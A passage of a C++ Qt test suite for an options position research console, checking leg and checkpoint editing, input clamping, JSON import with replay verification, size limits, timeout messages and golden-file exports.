        } else if (edit == QLatin1String("same engine")) {
            await(lab->setPricingEngine(spread.request.pricingEngine));
        } else if (edit == QLatin1String("shock")) {
            lab->setSpotShockPct(5);
            await(lab->refreshScenariosOnly());
        } else if (edit == QLatin1String("import")) {
            await(lab->importJSONData(
                AttributionDateCodec::encodePretty(straddleWithLegVolatilities().request)));
        } else if (edit == QLatin1String("restore")) {
            QVERIFY(lab->restoreFromConsoleArtifact(snapshotOf(
                straddleWithLegVolatilities().request, straddleWithLegVolatilities().report)));
        }
        QCOMPARE(lab->statusBanner().value_or(QString()), notice);
        // A restore computes nothing and a shock asks for scenarios alone, so neither makes the
        // report a live one. After the other edits with a service, the badge shows that the notice
        // went although the evaluation succeeded.
        if (live && edit != QLatin1String("restore") && edit != QLatin1String("shock") &&
            edit != QLatin1String("same engine")) {
            QCOMPARE(lab->sourceStatus().label, QStringLiteral("Live Service \u00b7 127.0.0.1"));
        }
    }

    void addingAnEquityLeg()
    {
        // The refused host and the empty bundle together give a one-leg request that nothing can
        // recompute, so the edit itself can be compared without a reply changing anything.
        const auto lab = make(QStringLiteral("https://research.example.org"), m_emptyBundle.path());
        await(lab->addEquityLeg(QStringLiteral("short"), 0.5));
        const PositionEvolutionRequest& request = lab->request();
        // The number in the id is the count of legs after adding, and the kind follows it: the
        // second leg becomes leg_2_equity.
        QCOMPARE(legIds(request), (QStringList{"leg_1", "leg_2_equity"}));
        const EquityPositionLeg& leg = *request.position.legs.last().equity();
        // Half a share was typed; a leg holds at least one.
        QCOMPARE(leg.shares, 1.0);
        QCOMPARE(leg.direction, QStringLiteral("short"));
        QVERIFY(!leg.label);
        QCOMPARE(request.position.origin, QStringLiteral("hypothetical_manual"));
        // Offline without a matching exhibit the evaluation says it needs the service.
        QCOMPARE(lab->errorMessage(), std::optional(QStringLiteral(
                                          "Live backend required to recompute custom inputs.")));
        // NaN compares false with every number, so a lower bound can let it through, depending on
        // how it is written. The stored value has to be 1 here too.
        await(lab->addEquityLeg(QStringLiteral("long"), std::numeric_limits<double>::quiet_NaN()));
        QCOMPARE(lab->request().position.legs.last().equity()->shares, 1.0);
    }

    void newIdsAreNeverInUse()
    {
        const auto lab = make(QStringLiteral("https://research.example.org"), m_emptyBundle.path());
        await(lab->addEquityLeg(QStringLiteral("long"), 10)); // leg_2_equity
        await(lab->addEquityLeg(QStringLiteral("long"), 20)); // leg_3_equity
        // Leaves leg_1 and leg_3_equity. The next number by count is 3, which is taken, so the
        // numbering moves on to 4.
        await(lab->removeLeg(QStringLiteral("leg_2_equity")));
        // Two legs now: the count alone would name leg_3_equity again.
        await(lab->addEquityLeg(QStringLiteral("long"), 30));
        QCOMPARE(legIds(lab->request()), (QStringList{"leg_1", "leg_3_equity", "leg_4_equity"}));
        // With three legs present the number is 4 again. leg_4_equity exists, but the whole id is
        // what must be unique, and the option's contains its type and strike: 102.75 is cut to
        // 102.
        await(lab->addOptionLeg(QStringLiteral("put"), QStringLiteral("long"), 102.75, 1, 30));
        QCOMPARE(lab->request().position.legs.last().id(), QStringLiteral("leg_4_put_102"));

        await(lab->addCheckpoint(QString(), 1, 100, 0.30, 0.04, 0)); // cp_2
        PositionEvolutionRequest request = lab->request();
        // The manual request has two checkpoints and a third was just added, so the next id by
        // count is cp_3. Giving that id to the first checkpoint forces the search to cp_4.
        request.checkpoints[0].checkpointId = QStringLiteral("cp_3");
        lab->setRequest(request);
        await(lab->addCheckpoint(QString(), 1, 100, 0.30, 0.04, 0));
        QCOMPARE(lab->request().checkpoints.last().checkpointId, QStringLiteral("cp_4"));
        // The default label uses the count and not the id, so "Checkpoint 3" belongs to cp_4 here.
        // Labels need not be unique.
        QCOMPARE(lab->request().checkpoints.last().label, QStringLiteral("Checkpoint 3"));
    }

    // Strikes below 0.5 are raised to 0.5, and a quantity below one becomes one contract. The days
    // are stored as typed, even when they are negative. A strike too large for the integer in the
    // id falls back to 100, in the stored strike and in the id alike.
    void addingAnOptionLeg_data()
    {
        QTest::addColumn<double>("strike");
        QTest::addColumn<qint64>("quantity");
        QTest::addColumn<double>("days");
        QTest::addColumn<QString>("id");
        QTest::addColumn<double>("storedStrike");
        QTest::addColumn<qint64>("storedQuantity");
        QTest::addColumn<double>("daysAfterLast");
        QTest::newRow("as typed") << 102.75 << qint64(2) << 30.0 << "leg_2_call_102" << 102.75
                                  << qint64(2) << 30.0;
        QTest::newRow("tiny strike")
            << 0.3 << qint64(1) << 30.0 << "leg_2_call_0" << 0.5 << qint64(1) << 30.0;
        QTest::newRow("no contracts")
            << 100.0 << qint64(-3) << 30.0 << "leg_2_call_100" << 100.0 << qint64(1) << 30.0;
        QTest::newRow("expiry before the last checkpoint")
            << 100.0 << qint64(1) << -10.0 << "leg_2_call_100" << 100.0 << qint64(1) << -10.0;
        QTest::newRow("strike beyond any integer")
            << 1e300 << qint64(1) << 1.5 << "leg_2_call_100" << 100.0 << qint64(1) << 1.5;
    }

    void addingAnOptionLeg()
    {
        QFETCH(double, strike);
        QFETCH(qint64, quantity);
        QFETCH(double, days);
        QFETCH(QString, id);
        QFETCH(double, storedStrike);
        QFETCH(qint64, storedQuantity);
        QFETCH(double, daysAfterLast);
        const auto lab = make(QStringLiteral("https://research.example.org"), m_emptyBundle.path());
        // The expiry is counted from the last checkpoint of the position and not from today. It is
        // copied before the edit, since the request changes with it.
        const QDateTime last = lab->request().checkpoints.last().timestamp;
        await(lab->addOptionLeg(QStringLiteral("call"), QStringLiteral("short"), strike, quantity,
                                days));
        const OptionPositionLeg& leg = *lab->request().position.legs.last().option();
        QCOMPARE(leg.legId, id);
        QCOMPARE(leg.strike, storedStrike);
        QCOMPARE(leg.quantity, storedQuantity);
        QCOMPARE(leg.multiplier, qint64(100));
        QCOMPARE(leg.direction, QStringLiteral("short"));
        // Days become milliseconds: 1.5 days are 129,600,000 ms, and 30 days are 2,592,000,000 ms,
        // which no longer fits a signed 32-bit integer.
        QCOMPARE(last.msecsTo(leg.expirationTimestamp), qint64(daysAfterLast * 86400000.0));
        QCOMPARE(lab->request().position.origin, QStringLiteral("hypothetical_manual"));
    }

    void removingLegs()
    {
        const auto lab = makeOffline();
        lab->selectPreset(straddleWithLegVolatilities().presetId);
        QSignalSpy requests(lab.get(), &PositionWorkspaceViewModel::requestChanged);

        // An id that names no leg removes nothing, yet the selection goes and it re-evaluates.
        lab->setSelectedLegId(QStringLiteral("leg_2_put_250"));
        // The request stays equal to the exhibit, so the evaluation that follows succeeds offline
        // and leaves no error. The preset is deselected nonetheless, because a removal was asked
        // for.
        await(lab->removeLeg(QStringLiteral("leg_9")));
        QCOMPARE(legIds(lab->request()), (QStringList{"leg_1_call_250", "leg_2_put_250"}));
        QVERIFY(!lab->selectedPresetId());
        QVERIFY(!lab->errorMessage()); // still the exhibit: replayed offline

        await(lab->removeLeg(QStringLiteral("leg_2_put_250")));
        QCOMPARE(legIds(lab->request()), (QStringList{"leg_1_call_250"}));
        QVERIFY(!lab->selectedLegId());
        // The per-leg volatilities of the removed leg go from every checkpoint. A leftover key
        // would refer to a leg that the position no longer has.
        for (const MarketObservationCheckpoint& checkpoint : lab->request().checkpoints)
            QCOMPARE(checkpoint.legVolatilities->keys(), (QStringList{"leg_1_call_250"}));

        const PositionEvolutionRequest oneLeg = lab->request();
        // The last leg is refused with a message and the request is left exactly as it was, as a
        // position needs at least one leg.
        await(lab->removeLeg(QStringLiteral("leg_1_call_250")));
        QCOMPARE(lab->errorMessage(),
                 std::optional(QStringLiteral("A position must retain at least one leg.")));
        QCOMPARE(lab->request(), oneLeg);

        // Two legs sharing an id (a file can hold that): never left without legs.
        PositionEvolutionRequest twins = oneLeg;
        // Removing by id would take both twins at once, so testing for more than one leg
        // beforehand is not enough. What counts is whether a leg would remain after the removal.
        twins.position.legs.append(twins.position.legs.first());
        lab->setRequest(twins);
        lab->setErrorMessage(std::nullopt);
        await(lab->removeLeg(QStringLiteral("leg_1_call_250")));
        QCOMPARE(lab->request(), twins);
        QVERIFY(lab->errorMessage());
    }

    void removingALegDropsItsQuotes()
    {
        const auto lab = makeOffline();
        await(lab->removeLeg(QStringLiteral("leg_2_call_200")));
        for (const MarketObservationCheckpoint& checkpoint : lab->request().checkpoints) {
            // The exhibit has a quote for each of its two legs at every checkpoint, and after the
            // removal the quote of the remaining leg is left.
            QCOMPARE(checkpoint.observedQuotes->size(), 1);
            QCOMPARE(checkpoint.observedQuotes->first().legId, QStringLiteral("leg_1_call_185"));
        }
        // The entry record tells what was traded at the start, so it keeps the fill of a leg that
        // has since been removed.
        QVERIFY(
            lab->request().entryRecord->legEntryFills->contains(QStringLiteral("leg_2_call_200")));
    }

    void addingCheckpoints_data()
    {
        QTest::addColumn<QString>("label");
        QTest::addColumn<double>("days");
        QTest::addColumn<double>("spot");
        QTest::addColumn<double>("volatility");
        QTest::addColumn<double>("rate");
        QTest::addColumn<double>("dividendYield");
        QTest::addColumn<QString>("storedLabel");
        QTest::addColumn<double>("storedDays");
        // The four market inputs are stored within ranges: spot from 0.01, volatility from 0.005
        // to 3, rate from -0.05 to 0.3 and dividend yield from 0 to 0.3.
        QTest::addColumn<QList<double>>("stored"); // spot, volatility, rate, dividend
        const double nan = std::numeric_limits<double>::quiet_NaN();
        QTest::newRow("as typed") << "Earnings" << 5.0 << 101.5 << 0.35 << 0.0425 << 0.005
                                  << "Earnings" << 5.0 << QList<double>{101.5, 0.35, 0.0425, 0.005};
        // Four days back become zero days, so a new checkpoint cannot come before the last one.
        // Volatility 4 is lowered to 3, the rate of -0.10 is raised to -0.05 and the negative
        // yield to 0. An empty label is replaced by the count.
        QTest::newRow("empty label, days back")
            << "" << -4.0 << 100.0 << 4.0 << -0.10 << -0.01 << "Checkpoint 2" << 0.0
            << QList<double>{100, 3, -0.05, 0};
        // A label of two spaces is not empty and is kept as typed. Rate 0.5 and yield 0.45 both
        // end at 0.3, while spot and volatility are raised to their lower bounds.
        QTest::newRow("spaces kept, upper clamps")
            << "  " << 1.5 << 0.0 << 0.001 << 0.5 << 0.45 << "  " << 1.5
            << QList<double>{0.01, 0.005, 0.3, 0.3};
        // NaN ends at the lower bound of its range, and for the days at zero. No NaN may reach the
        // request through this path.
        QTest::newRow("not numbers") << "x" << nan << nan << nan << nan << nan << "x" << 0.0
                                     << QList<double>{0.01, 0.005, -0.05, 0};
    }

    void addingCheckpoints()
    {
        QFETCH(QString, label);
        QFETCH(double, days);
        QFETCH(double, spot);
        QFETCH(double, volatility);
        QFETCH(double, rate);
        QFETCH(double, dividendYield);
        QFETCH(QString, storedLabel);
        QFETCH(double, storedDays);
        QFETCH(QList<double>, stored);
        const auto lab = make(QStringLiteral("https://research.example.org"), m_emptyBundle.path());
        const QDateTime last = lab->request().checkpoints.last().timestamp;
        await(lab->addCheckpoint(label, days, spot, volatility, rate, dividendYield));
        const MarketObservationCheckpoint& added = lab->request().checkpoints.last();
        QCOMPARE(added.checkpointId, QStringLiteral("cp_2"));
        QCOMPARE(added.label, storedLabel);
        // Counted from the checkpoint that was the last before the edit. Zero days give the same
        // timestamp as that one, which is allowed.
        QCOMPARE(last.msecsTo(added.timestamp), qint64(storedDays * 86400000.0));
        QCOMPARE(added.underlyingPrice->value, stored[0]);
        QCOMPARE(added.volatility->value, stored[1]);
        QCOMPARE(added.riskFreeRate->value, stored[2]);
        QCOMPARE(added.dividendYield->value, stored[3]);
        QCOMPARE(added.volatility->kind, QStringLiteral("user_supplied"));
        QCOMPARE(added.volatility->source, QStringLiteral("Manual checkpoint input"));
        // The stored inputs are dated at the checkpoint itself and named as manual ones, so they
        // cannot be taken for observed market data later.
        QCOMPARE(added.volatility->asOf, std::optional(added.timestamp));
        QVERIFY(!added.legVolatilities && !added.observedQuotes && !added.notes);
    }

    void supplyingAHypotheticalAnchor()
    {
        const auto lab = makeOffline();
        lab->selectPreset(coveredCallMissingHistory().presetId);
        // A copy on purpose: request() returns the present state, and the terminal and the old
        // rate have to be compared after that state has changed.
        const PositionEvolutionRequest before = lab->request();
        await(lab->supplyHypotheticalAnchorFromTerminal());
        const MarketObservationCheckpoint& anchor = lab->request().checkpoints.first();
        const MarketObservationCheckpoint& terminal = before.checkpoints.last();
        // The entry lacks spot and volatility. Both are copied from the last checkpoint, dated at
        // the anchor's own time and named as an assumption in their source.
        QCOMPARE(anchor.underlyingPrice->value, terminal.underlyingPrice->value);
        QCOMPARE(anchor.underlyingPrice->source,
                 QStringLiteral("User-supplied hypothetical historical spot assumption"));
        QCOMPARE(anchor.underlyingPrice->asOf, std::optional(anchor.timestamp));
        QCOMPARE(anchor.volatility->value, terminal.volatility->value);
        // Inputs the anchor had are kept; the terminal is untouched.
        QCOMPARE(anchor.riskFreeRate, before.checkpoints.first().riskFreeRate);
        QCOMPARE(lab->request().checkpoints.last(), terminal);
        QCOMPARE(lab->statusBanner(),
                 std::optional(QStringLiteral("Added explicit user-supplied hypothetical anchor "
                                              "assumptions (distinct from observed history).")));
        QVERIFY(!lab->selectedPresetId());
        QCOMPARE(lab->errorMessage(), std::optional(QStringLiteral(
                                          "Live backend required to recompute custom inputs.")));
    }

    void hypotheticalAnchorFallbacks()
    {
        const auto lab = makeOffline();
        lab->selectPreset(straddleWithLegVolatilities().presetId);
        PositionEvolutionRequest request = lab->request();
        MarketObservationCheckpoint& anchor = request.checkpoints.first();
        // Takes the volatility, the rate and the yield from the anchor and then the last two from
        // the terminal as well, so each input has to go through another level of its fallback.
        anchor.legVolatilities.reset();
        anchor.riskFreeRate.reset();
        anchor.dividendYield.reset();
        // The terminal's leg volatilities, listed in another order than the legs.
        MarketObservationCheckpoint& terminal = request.checkpoints.last();
        terminal.riskFreeRate.reset();
        terminal.dividendYield.reset();
        (*terminal.legVolatilities)[QStringLiteral("leg_0_first_by_key")] = AttributedScalar{
            0.99, QStringLiteral("k"), QStringLiteral("s"), std::nullopt, std::nullopt};
        lab->setRequest(request);
        await(lab->supplyHypotheticalAnchorFromTerminal());
        const MarketObservationCheckpoint& filled = lab->request().checkpoints.first();
        // The first leg of the position that has one, not the first key of the map.
        QCOMPARE(filled.volatility->value,
                 terminal.legVolatilities->value(QStringLiteral("leg_1_call_250")).value);
        // Neither the anchor nor the terminal has a rate or a yield, so fixed values are used:
        // 0.038 for the rate and 0 for the yield.
        QCOMPARE(filled.riskFreeRate->value, 0.038);
        QCOMPARE(filled.dividendYield->value, 0.0);

        // With a single checkpoint only the fallbacks exist, and spot stays missing.
        PositionEvolutionRequest single;
        // A default checkpoint has no inputs, and as the single one it is anchor and terminal in
        // one. Volatility falls back to 0.3; for spot there is no fixed value that would make
        // sense, so it stays missing.
        single.checkpoints = {MarketObservationCheckpoint{}};
        lab->setRequest(single);
        await(lab->supplyHypotheticalAnchorFromTerminal());
        QVERIFY(!lab->request().checkpoints.first().underlyingPrice);
        QCOMPARE(lab->request().checkpoints.first().volatility->value, 0.3);
    }

    // --- Import --------------------------------------------------------------------------------

    void importingARecordReplaysIt()
    {
        const auto lab = make();
        const PresetExhibit& straddle = straddleWithLegVolatilities();
        const QByteArray file = AttributionDateCodec::encodePretty(straddle.exportRecord);
        m_service.routeHandler(
            "POST", root + QStringLiteral("replay"),
            PositionEchoingReplies::replaying(reportMarked(QStringLiteral("replayed"))));
        lab->setSelectedStepIndex(2);
        await(lab->importJSONData(file));
        // The service receives the bytes of the file as they were read, not a record encoded
        // again. A second encoding could differ from what the stored digest covers.
        QCOMPARE(m_service.requests(root + QStringLiteral("replay")).first().body, file);
        QCOMPARE(lab->request(), straddle.request);
        // The report on screen is the one from the replay, as its mark shows. The scenario
        // analysis is the one that belongs to the record's exhibit.
        QCOMPARE(lab->report()->kernelVersion, QStringLiteral("replayed"));
        QCOMPARE(lab->scenarioReport(), straddle.scenarioReport);
        // The step chosen before the import belonged to another position and goes back to the
        // whole period.
        QCOMPARE(lab->selectedStepIndex(), 0);
        QCOMPARE(*lab->statusBanner(),
                 QStringLiteral("Imported & SHA-256 verified research record (") +
                     straddle.exportRecord.recordSha256.left(12) + QStringLiteral("\u2026)"));
        // The replay already delivers a report, so a separate attribution must not follow.
        QCOMPARE(m_service.requestCount(root + QStringLiteral("attribute")), 0);
    }

    // Each row has one of the two flags false, so the import has to require both, and the message
    // has to give the reason that applies.
    void aRecordThatFailsVerificationIsNotLoaded_data()
    {
        QTest::addColumn<bool>("verified");
        QTest::addColumn<bool>("exact");
        QTest::addColumn<QString>("reason");
        QTest::newRow("not verified") << false << true << "the service did not verify it.";
        QTest::newRow("not exact") << true << false << "the replay did not reproduce it exactly.";
    }

    void aRecordThatFailsVerificationIsNotLoaded()
    {
        QFETCH(bool, verified);
        QFETCH(bool, exact);
        QFETCH(QString, reason);
        const auto lab = make();
        const PositionEvolutionRequest before = lab->request();
        const PresetExhibit& straddle = straddleWithLegVolatilities();
        m_service.routeHandler("POST", root + QStringLiteral("replay"),
                               PositionEchoingReplies::replaying(straddle.report, verified, exact));
        await(lab->importJSONData(AttributionDateCodec::encodePretty(straddle.exportRecord)));
        // The refusal leaves the position as it was. The record is loaded after the verification
        // and not before it.
        QCOMPARE(lab->request(), before);
        QVERIFY(!lab->statusBanner());
        QVERIFY(lab->errorMessage()->startsWith(QStringLiteral("Replay verification failed")));
        QVERIFY(lab->errorMessage()->contains(reason));
    }

    void importingARecordOfflineOrUnreachable()
    {
        const PresetExhibit& straddle = straddleWithLegVolatilities();
        const QByteArray file = AttributionDateCodec::encodePretty(straddle.exportRecord);
        // The loopback host is allowed, so there is a client, but nothing is expected to answer on
        // this port. This is a service that cannot be reached, which is not the same as having no
        // client.
        const auto unreachable = make(QStringLiteral("http://127.0.0.1:1"));
        const PositionEvolutionRequest before = unreachable->request();
        await(unreachable->importJSONData(file));
        QCOMPARE(unreachable->errorMessage(),
                 std::optional(QStringLiteral("Import JSON got no answer: could not connect to "
                                              "the server.")));
        // With a service configured, a record that could not be verified is not loaded. The
        // offline laboratory below has no service to ask and takes the record as a saved one, with
        // a notice that says so.
        QCOMPARE(unreachable->request(), before);

        const auto offline = makeOffline();
        offline->setSelectedStepIndex(2);
        await(offline->importJSONData(file));
        QCOMPARE(offline->report(), std::optional(straddle.report));
        QCOMPARE(offline->statusBanner(),
                 std::optional(QStringLiteral("Imported saved research record offline.")));
        // The offline path leaves the chosen step where it was, while the replay by the service
        // sets it back to zero.
        QCOMPARE(offline->selectedStepIndex(), 2);
    }

    void importingABareRequest()
    {
        const auto lab = makeOffline();
        // Selects a leg of the opening exhibit, which the imported position does not have. The
        // selection must be gone afterwards, or the views would look for a leg that is not there.
        lab->setSelectedLegId(QStringLiteral("leg_1_call_185"));
        const PresetExhibit& straddle = straddleWithLegVolatilities();
        await(lab->importJSONData(AttributionDateCodec::encodePretty(straddle.request)));
        QCOMPARE(lab->request(), straddle.request);
        QVERIFY(!lab->selectedLegId());
        QCOMPARE(lab->statusBanner(),
                 std::optional(QStringLiteral("Imported PositionEvolutionRequest.")));
        QCOMPARE(lab->report(), std::optional(straddle.report)); // replayed: equal to an exhibit
    }

    // A foreign file is recognised by a pair of keys: natural_bid with legs for a strategy
    // analysis, underlying_symbol with expiration_resolution for an option model request. A null
    // value counts, as the first row shows. One key from each pair is not enough.
    void foreignPayloads_data()
    {
        QTest::addColumn<QByteArray>("payload");
        QTest::addColumn<QString>("kind"); // empty: unrecognised
        QTest::newRow("strategy analysis")
            << QByteArray(R"({"natural_bid": null, "legs": []})") << "strategy_analysis";
        QTest::newRow("option model request")
            << QByteArray(
                   R"({"natural_bid": 1, "underlying_symbol": "NVDA", "expiration_resolution": "x"})")
            << "option_model_request";
        QTest::newRow("neither pair")
            << QByteArray(R"({"legs": [], "underlying_symbol": "NVDA"})") << "";
        QTest::newRow("empty object") << QByteArray("{}") << "";
        QTest::newRow("top-level array") << QByteArray("[1, 2]") << "";
        QTest::newRow("not JSON") << QByteArray("symbol,strike\nNVDA,100") << "";
    }

    void foreignPayloads()
    {
        QFETCH(QByteArray, payload);
        QFETCH(QString, kind);
        const auto lab = make();
        const PresetExhibit& straddle = straddleWithLegVolatilities();
        m_service.route(
            "POST", root + QStringLiteral("hydrate"),
            recordReply(HydrateResponse{QStringLiteral("1.0"), straddle.request, straddle.report}));
        m_service.routeHandler("POST", root + QStringLiteral("scenarios"),
                               PositionEchoingReplies::analysing(*straddle.scenarioReport));
        await(lab->importJSONData(payload));
        if (kind.isEmpty()) {
            QVERIFY(lab->errorMessage()->startsWith(QStringLiteral("Unrecognized JSON format.")));
            // An unrecognised file is refused by the console itself, and the hydrate route stays
            // unused although it would answer.
            QCOMPARE(m_service.requests().size(), 0);
            return;
        }
        const QJsonObject body =
            m_service.requests(root + QStringLiteral("hydrate")).first().jsonBody();
        // The payload is sent together with the kind that the console worked out, and the same
        // word appears in the notice.
        QCOMPARE(body.value(QStringLiteral("kind")).toString(), kind);
        QCOMPARE(lab->request(), straddle.request);
        QCOMPARE(lab->statusBanner(), std::optional(QStringLiteral("Hydrated authorized ") + kind +
                                                    QStringLiteral(" snapshot.")));
        QCOMPARE(lab->scenarioReport(), straddle.scenarioReport); // refreshed for the new anchor
    }

    void foreignPayloadWithoutAServiceIsUnrecognised()
    {
        const auto lab = makeOffline();
        // The keys fit a strategy analysis, but turning it into a position is the work of the
        // service. Without a client the file is treated like one of an unknown format.
        await(lab->importJSONData(R"({"natural_bid": 1, "legs": []})"));
        QVERIFY(lab->errorMessage()->startsWith(QStringLiteral("Unrecognized JSON format.")));
    }

    // A large file is decoded while the window's loop runs on: the import returns to it at once.
    void aLargeFileIsDecodedOffTheWindowsThread()
    {
        const auto lab = makeOffline();
        const QByteArray padding = QByteArray("0").repeated(10'000'000);
        // Valid JSON of about 10 MB with no key the import knows. It takes time to decode and then
        // ends in the ordinary message about the format.
        const QByteArray file = "{\"padding\": \"" + padding + "\"}";
        QCoro::Task<> import = lab->importJSONData(file);
        // The task has been started but not finished, and the event loop has not run since.
        // Decoding inside the call would have left the task ready and the message set.
        QVERIFY(!import.isReady());
        QVERIFY(!lab->errorMessage());
        await(std::move(import));
        QVERIFY(lab->errorMessage()->startsWith(QStringLiteral("Unrecognized JSON format.")));
    }

    // Whatever goes wrong with an imported file, the message says which file it was.
    void importErrorsNameTheFile_data()
    {
        QTest::addColumn<bool>("live");
        QTest::addColumn<QByteArray>("file");
        QTest::addColumn<QString>("error");

        const QString unrecognised = QStringLiteral(
            "\"book.json\": Unrecognized JSON format. Expected a PositionResearchRecordExport, "
            "PositionEvolutionRequest, StrategyAnalysis, or OptionModelRequest.");
        QTest::newRow("not JSON") << false << QByteArray("legs,checkpoints\n") << unrecognised;
        QTest::newRow("a foreign payload offline")
            << false << QByteArray(R"({"natural_bid": 1, "legs": []})") << unrecognised;
        // One object and a million more behind commas. The limit of 200 legs has to be noticed
        // while reading, and the message names the path at which it was passed.
        QByteArray legs = "{\"position\": {\"legs\": [{}";
        for (int i = 0; i < 1'000'000; ++i)
            legs += ",{}";
        QTest::newRow("a million legs")
            << false << legs + "]}}"
            << QStringLiteral("\"book.json\": More than 200 legs, the most the console reads (at "
                              "position.legs).");
        // A file no export comes near is refused before it is parsed, even when it would read.
        QTest::newRow("a request padded past the largest file")
            << false
            << AttributionDateCodec::encodePretty(straddleWithLegVolatilities().request) +
                   QByteArray(32 * 1024 * 1024, ' ')
            << QStringLiteral("\"book.json\": The file is larger than 32 MB, too large to import.");
        QTest::newRow("a record the service cannot replay")
            << true
            << AttributionDateCodec::encodePretty(straddleWithLegVolatilities().exportRecord)
            << QStringLiteral("\"book.json\": Server returned HTTP 500: replay engine down");
    }

    void importErrorsNameTheFile()
    {
        QFETCH(bool, live);
        QFETCH(QByteArray, file);
        QFETCH(QString, error);
        // Matters in the live row alone. The offline rows have no client and do not reach this
        // route.
        m_service.route("POST", root + QStringLiteral("replay"),
                        Reply::json(500, QJsonObject{{QStringLiteral("error"),
                                                      QStringLiteral("replay engine down")}}));
        const auto lab = live ? make() : makeOffline();
        const PositionEvolutionRequest before = lab->request();
        await(lab->importJSONData(file, QStringLiteral("book.json")));
        QCOMPARE(lab->errorMessage(), std::optional(error));
        QCOMPARE(lab->request(), before);
    }

    // --- A request that gets no answer --------------------------------------------------------

    void aRequestThatGetsNoAnswerNamesItsCommand_data()
    {
        QTest::addColumn<QString>("command"); // what the user does, as in the laboratory
        QTest::addColumn<QString>("route");   // the endpoint that holds its reply too long
        QTest::addColumn<QString>("failure");

        // The shared end of the messages. What differs between the rows is the name of the command
        // in front and, for imports, the name of the file before that.
        const QString timedOut = QStringLiteral(" got no answer: the request timed out.");
        QTest::newRow("Recompute: the attribution")
            << "Recompute"
            << "attribute" << QStringLiteral("Recompute") + timedOut;
        QTest::newRow("Recompute: its scenario analysis")
            << "Recompute"
            << "scenarios" << QStringLiteral("Recompute") + timedOut;
        // The refresh after a moved shock is reported under the name Recompute, since that is the
        // command the user would choose to run it again.
        QTest::newRow("a shock's scenario refresh")
            << "Spot Shock"
            << "scenarios" << QStringLiteral("Recompute") + timedOut;
        QTest::newRow("Import JSON: a record's replay")
            << "Import JSON record"
            << "replay" << QStringLiteral("\"book.json\": Import JSON") + timedOut;
        QTest::newRow("Import JSON: a foreign payload's hydration")
            << "Import JSON payload"
            << "hydrate" << QStringLiteral("\"book.json\": Import JSON") + timedOut;
        QTest::newRow("Export JSON Research Record")
            << "json"
            << "export" << QStringLiteral("Export JSON Research Record") + timedOut;
        QTest::newRow("Export Markdown Summary")
            << "markdown"
            << "export" << QStringLiteral("Export Markdown Summary") + timedOut;
        QTest::newRow("Export CSV History & Steps")
            << "csv"
            << "export" << QStringLiteral("Export CSV History & Steps") + timedOut;
        QTest::newRow("Save Snapshot to Session Shelf")
            << "Save Snapshot to Session Shelf"
            << "export" << QStringLiteral("Save Snapshot to Session Shelf") + timedOut;
        QTest::newRow("Connect") << "Connect"
                                 << "presets" << QStringLiteral("Connect") + timedOut;
        // No command of the user's asks for the list the screen loads when it opens.
        QTest::newRow("the preset list of the opening screen")
            << "open"
            << "presets"
            << QStringLiteral("Could not load the service's presets: The request timed out.");
    }

    // A timeout says which command it ended, in the words every laboratory uses; what was on
    // screen stays.
    void aRequestThatGetsNoAnswerNamesItsCommand()
    {
        QFETCH(QString, command);
        QFETCH(QString, route);
        QFETCH(QString, failure);

        const PresetExhibit& straddle = straddleWithLegVolatilities();
        routeEvaluation(observedSpread().report);
        Reply late = Reply::json(QJsonObject{});
        late.delay = 2s;
        // Has to follow routeEvaluation(), since it replaces one of the routes set there. The
        // delay of 2 s is far beyond the client's limit of 100 ms, so the request ends by timeout
        // and not by an answer.
        m_service.route(route == u"presets" ? "GET" : "POST", root + route, late);
        HTTPPositionAttributionClient::Timeouts impatient;
        impatient.post = impatient.get = 100ms;
        // Builds clients like the regular factory does, but with the short limits, so that the
        // rows do not wait for the usual ones. A missing base means the loopback service.
        const PositionAttributionClientFactory clients =
            [this, impatient](const std::optional<QUrl>& base) {
                return std::make_shared<HTTPPositionAttributionClient>(
                    m_transport, base.value_or(QUrl(m_service.baseUrl())), AuthHeaderProvider(),
                    impatient);
            };
        // The client is handed in ready here, while the factory stays available for Connect, which
        // makes a new one for the address. Both have the short limits.
        PositionWorkspaceViewModel lab(clients, clients(std::nullopt));
        const PositionEvolutionRequest before = lab.request();
        const std::optional<PositionEvolutionReport> shown = lab.report();

        if (command == u"Recompute") {
            await(lab.evaluatePosition());
        } else if (command == u"Spot Shock") {
            lab.setSpotShockPct(4.5);
            await(lab.refreshScenariosOnly()); // as the slider's short wait ends
        } else if (command == u"Import JSON record") {
            await(lab.importJSONData(AttributionDateCodec::encodePretty(straddle.exportRecord),
                                     QStringLiteral("book.json")));
        } else if (command == u"Import JSON payload") {
            await(lab.importJSONData(R"({"natural_bid": 1, "legs": []})",
                                     QStringLiteral("book.json")));
        } else if (command == u"Save Snapshot to Session Shelf") {
            await(lab.saveCurrentRecordToShelf());
            // The shelf takes a record once the export has arrived, so a timeout must not leave an
            // entry behind.
            QVERIFY(lab.savedRecords().isEmpty());
        } else if (command == u"Connect") {
            await(lab.updateEndpoint(m_service.baseUrl()));
        } else if (command == u"open") {
            await(lab.loadPresets());
        } else { // an export of the menu, as the screen shows its failure
            // Exports throw to their caller instead of setting the banner themselves. The screen
            // catches the error and passes it on with the format, and this branch does the same.
            try {
                await(lab.exportPayload(command));
                QFAIL("the export got no answer");
            } catch (const std::exception& error) {
                lab.showExportFailure(command, error);
            }
        }
        QCOMPARE(lab.errorMessage().value_or(QStringLiteral("(none)")), failure);
        QCOMPARE(lab.request(), before);
        // With the scenario request held back, the attribution before it has already been answered
        // and its report has landed. The report is therefore compared in the other rows only.
        if (route != u"scenarios")
            QCOMPARE(lab.report(), shown);
        QVERIFY(!lab.isLoading());
    }

    // --- Export and shelf ------------------------------------------------------------------------

    void offlineExportsMatchTheGoldenFiles()
    {
        const auto lab = makeOffline();
        const PositionResearchRecordExport& record = observedSpread().exportRecord;
        const QByteArray markdown = await(lab->exportPayload(QStringLiteral("markdown")));
        const QByteArray csv = await(lab->exportPayload(QStringLiteral("csv")));
        // An explicit switch for writing new expected files. The comparison below still runs and
        // then reads what was just written.
        if (qEnvironmentVariableIsSet("POSITION_UPDATE_GOLDEN")) {
            // Rewrites the golden files after the presets were generated again; read the diff
            // before committing it.
            for (const auto& [name, bytes] : {std::pair{"nvda_bull_call_spread.md", markdown},
                                              std::pair{"nvda_bull_call_spread.csv", csv}}) {
                QFile file(QFINDTESTDATA(QStringLiteral("golden/") + QLatin1String(name)));
                QVERIFY(file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size());
            }
        }
        QCOMPARE(markdown, goldenFile(QStringLiteral("nvda_bull_call_spread.md")));
        QCOMPARE(csv, goldenFile(QStringLiteral("nvda_bull_call_spread.csv")));
